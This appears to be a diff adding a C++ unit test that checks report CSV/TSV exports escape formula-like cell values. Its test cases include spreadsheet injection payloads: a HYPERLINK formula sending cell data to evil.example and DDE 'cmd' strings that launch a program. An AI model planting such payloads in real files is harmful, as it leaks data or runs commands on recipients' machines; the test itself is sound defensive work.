@@ -373,6 +373,43 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
     EXPECT_EQ(sheetXML->toString().find("<f>"), std::string::npos);
 }
 
+// A value a spreadsheet would run as a formula is written as text behind a
+// single quote; plain numbers, negative ones included, stay numbers.
+TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
+    const auto id = firstID();
+    struct Case {
+        std::string value;
+        std::string csvCell;  // as a CSV reader gives it back
+        std::string tsvCell;
+    } cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
+         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
+         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+        {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+        {"\t=1+2", "'\t=1+2", "' =1+2"},
+        {"\r=1+2", "'\r=1+2", "' =1+2"},
+        {"-12.50", "-12.50", "-12.50"},
+        {"2491", "2491", "2491"},
+        {"a=b", "a=b", "a=b"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.value);
+        ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
+                                           {{"Problem", c.value}}));
+        auto csv = exported(ExportActionType::records({id}), config(ExportFileType::csv, {"Problem"}));
+        ASSERT_TRUE(csv);
+        EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{c.csvCell}));
+        if (c.csvCell != c.value) {
+            EXPECT_NE(csv->toString().find("\"'"), std::string::npos) << "the neutralised cell is quoted";
+        }
+        auto tsv = exported(ExportActionType::records({id}), config(ExportFileType::tsv, {"Problem"}));
+        ASSERT_TRUE(tsv);
+        EXPECT_EQ(readTSV(tsv->toString()).at(1), (std::vector<std::string>{c.tsvCell}));
+    }
+}
+
 TEST_F(ReportExportTest, APasswordWrapsTheFileInAnArchiveOnlyItOpens) {
     const auto id = firstID();
     auto configuration = config(ExportFileType::csv, {"Problem"});
